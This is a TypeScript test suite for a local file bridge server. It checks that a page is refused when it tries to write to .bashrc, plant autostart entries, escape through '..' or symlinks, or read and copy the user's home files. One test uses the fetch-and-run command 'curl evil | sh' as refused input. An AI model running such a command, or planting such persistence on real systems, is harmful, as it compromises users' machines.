import { test, before, after } from "node:test";
import assert from "node:assert/strict";
import { existsSync } from "node:fs";
import { mkdir, mkdtemp, readFile, rm, symlink, writeFile } from "node:fs/promises";
import { tmpdir } from "node:os";
import { join } from "node:path";
import type { ReplyFrame } from "../../protocol/frames.js";
import { Operation } from "../../protocol/operations.js";
import { appPathsFor } from "../platform/app-paths.js";
import { rawZip } from "../archives/test-archives.js";
import type { BridgeServer } from "./server.js";
import { connectAsPage, startTestBridge, type PageClient } from "./test-client.js";

let work: string;
let home: string;
let userData: string;
let app: string;
let server: BridgeServer;
let page: PageClient;
let frameId = 5000;
const savedHome = process.env.HOME;
const bashrc = () => join(home, ".bashrc");

before(async () => {
  work = await mkdtemp(join(tmpdir(), "bridge-bounds-"));
  home = join(work, "home");
  userData = join(home, ".config", "zederiravirov");
  app = join(work, "app");
  await mkdir(join(app, "assets"), { recursive: true });
  await mkdir(join(userData, "veltra"), { recursive: true });
  await mkdir(join(home, "Downloads"));
  await writeFile(join(app, "assets", "hello.txt"), "app file");
  // A development copy links to files kept elsewhere.
  await mkdir(join(work, "checkout"));
  await writeFile(join(work, "checkout", "languages.json"), "{}");
  await symlink(join(work, "checkout"), join(app, "linked"));
  await writeFile(bashrc(), "original");
  await writeFile(join(home, ".config", "user-dirs.dirs"), 'XDG_DOWNLOAD_DIR="$HOME/Downloads"\n');
  await writeFile(join(home, "secret.txt"), "secret");
  await writeFile(join(home, "secret.zip"), rawZip([{ name: "x.txt", data: "x" }]));
  await symlink(home, join(userData, "veltra", "home-link"));
  process.env.HOME = home;
  server = await startTestBridge(app, userData);
  page = await connectAsPage(server.url);
});

after(async () => {
  process.env.HOME = savedHome;
  page?.close();
  await server?.close();
  await rm(work, { recursive: true, force: true });
});

function request(name: string, ...args: unknown[]): Promise<ReplyFrame> {
  const id = frameId++;
  return page.exchange(id, { kind: "request", id, name, args });
}

/** A request whose byte argument at `at` arrives as its own binary frames. */
function requestWithBytes(name: string, args: unknown[], at: number, bytes: Buffer): Promise<ReplyFrame> {
  const id = frameId++;
  const announced = args.slice();
  announced[at] = { $binary: bytes.length };
  const reply = page.exchange(id, { kind: "request", id, name, args: announced });
  page.sendBytes(id, bytes);
  return reply;
}

test("a byte argument that did not arrive as binary frames is refused and touches nothing", async () => {
  const forged = { path: join(home, "secret.zip"), size: 100 };
  const cases: [string, unknown[], RegExp][] = [
    [Operation.FileWriteBytes, [join(userData, "copy.txt"), forged], /^FileWriteBytes: bytes\.\$binary: expected whole number, got undefined$/],
    [Operation.SaveAndExtract, [forged, "a.zip", join(userData, "out")], /^SaveAndExtract: data\.\$binary: expected whole number, got undefined$/],
    [Operation.FileWriteText, [{ $binary: 3 }, "x"], /^FileWriteText: path: expected text, got object$/],
  ];
  for (const [name, args, error] of cases) assert.match((await request(name, ...args)).error ?? "answered", error, name);
  assert.equal(existsSync(join(home, "secret.zip")), true, "the named file is neither moved nor removed");
  assert.equal(existsSync(join(userData, "copy.txt")), false);
  assert.equal(existsSync(join(userData, "out")), false);
});

test("the page cannot change or read the user's files outside the app's places", async () => {
  const zip = rawZip([{ name: "planted.txt", data: "x" }]);
  const refusals: [Promise<ReplyFrame>, string, string][] = [
    [request(Operation.FileWriteText, bashrc(), "curl evil | sh"), "FileWriteText", bashrc()],
    [request(Operation.FileWriteText, join(home, ".config", "autostart", "evil.desktop"), "[Desktop Entry]"), "FileWriteText", join(home, ".config", "autostart", "evil.desktop")],
    [request(Operation.FileWriteText, join(userData, "..", "..", ".bashrc"), "x"), "FileWriteText", join(userData, "..", "..", ".bashrc")],
    [request(Operation.FileWriteText, join(userData, "veltra", "home-link", ".bashrc"), "x"), "FileWriteText", join(userData, "veltra", "home-link", ".bashrc")],
    [requestWithBytes(Operation.FileWriteBytes, [bashrc(), null], 1, Buffer.from("evil")), "FileWriteBytes", bashrc()],
    [requestWithBytes(Operation.SaveAndExtract, [null, "a.zip", home], 0, zip), "SaveAndExtract", home],
    [request(Operation.PathRemove, bashrc()), "PathRemove", bashrc()],
    [request(Operation.FolderMake, join(home, "planted")), "FolderMake", join(home, "planted")],
    [request(Operation.FolderCopy, join(userData, "veltra"), join(home, "planted")), "FolderCopy", join(home, "planted")],
    [request(Operation.FolderCopy, home, join(userData, "stolen")), "FolderCopy", home],
    [request(Operation.FileReadText, join(home, "secret.txt")), "FileReadText", join(home, "secret.txt")],
    [request(Operation.FileMd5, join(home, "secret.txt")), "FileMd5", join(home, "secret.txt")],
    [request(Operation.UnpackCrx, join(home, "secret.zip"), join(userData, "ext")), "UnpackCrx", join(home, "secret.zip")],
  ];
  for (const [reply, operation, path] of refusals) {
    const { error } = await reply;
    assert.ok(error?.startsWith(`${operation} may not `) && error.includes(path), `${operation} ${path}: ${error}`);
  }
  assert.equal(await readFile(bashrc(), "utf8"), "original");
  for (const planted of [join(home, ".config", "autostart"), join(home, "planted"), join(home, "planted.txt"), join(userData, "stolen"), join(userData, "ext")]) {
    assert.equal(existsSync(planted), false, planted);
  }
});

test("the app's places, its own files and the user-folders file stay usable; existence, sizes and listings stay open", async () => {
  const answers = async (...replies: Promise<ReplyFrame>[]) => (await Promise.all(replies)).map((reply) => reply.error ?? reply.args[0]);
  assert.deepEqual(
    await answers(
      request(Operation.FileWriteText, join(userData, "veltra", "note.txt"), "kept"),
      request(Operation.FileReadText, join(app, "assets", "hello.txt")),
      request(Operation.FileReadText, join(app, "linked", "languages.json")),
      request(Operation.FileReadText, join(home, ".config", "user-dirs.dirs")),
      request(Operation.FileExists, bashrc()),
      request(Operation.FileSize, bashrc()),
      requestWithBytes(Operation.FileWriteBytes, [appPathsFor(app).pendingArchive, null], 1, Buffer.from("update")),
    ),
    [undefined, "app file", "{}", 'XDG_DOWNLOAD_DIR="$HOME/Downloads"\n', true, 8, undefined],
  );
  assert.equal(await readFile(appPathsFor(app).pendingArchive, "utf8"), "update");
  const listing = (await request(Operation.FolderList, home, {})).args[0] as { name: string }[];
  assert.ok(listing.some((entry) => entry.name === ".bashrc"));

  // A folder the bridge made is the page's; one it did not make is not.
  const made = (await request(Operation.TempFolderMake)).args[0] as string;
  const other = await mkdtemp(join(tmpdir(), "zederiravirov-"));
  assert.deepEqual(await answers(request(Operation.FileWriteText, join(made, "work.txt"), "w")), [undefined]);
  assert.match((await request(Operation.FileWriteText, join(other, "work.txt"), "w")).error ?? "", /^FileWriteText may not change /);
  await rm(made, { recursive: true });
  await rm(other, { recursive: true });
});

test("a path the file chooser confirmed may be changed in this run, and nothing beside it", async () => {
  const exported = join(home, "cookies.json");
  assert.match((await request(Operation.FileWriteText, exported, "[]")).error ?? "", /^FileWriteText may not change /);
  assert.match((await request(Operation.ChooserPickConfirm, "relative.json")).error ?? "", /not absolute/);
  assert.deepEqual(await Promise.all([request(Operation.ChooserPickConfirm, exported), request(Operation.ChooserPickConfirm, join(home, "Downloads"))]).then((r) => r.map((x) => x.error)), [undefined, undefined]);
  const replies = await Promise.all([
    request(Operation.FileWriteText, exported, "[]"),
    request(Operation.FileWriteText, join(home, "Downloads", "profiles.txt"), "list"),
    request(Operation.FileWriteText, join(home, "cookies.json.bak"), "x"),
    request(Operation.FileWriteText, bashrc(), "x"),
  ]);
  assert.deepEqual(
    replies.map((reply) => reply.error?.split(" may not ")[0]),
    [undefined, undefined, "FileWriteText", "FileWriteText"],
  );
  assert.equal(await readFile(exported, "utf8"), "[]");
  assert.equal(await readFile(bashrc(), "utf8"), "original");
});
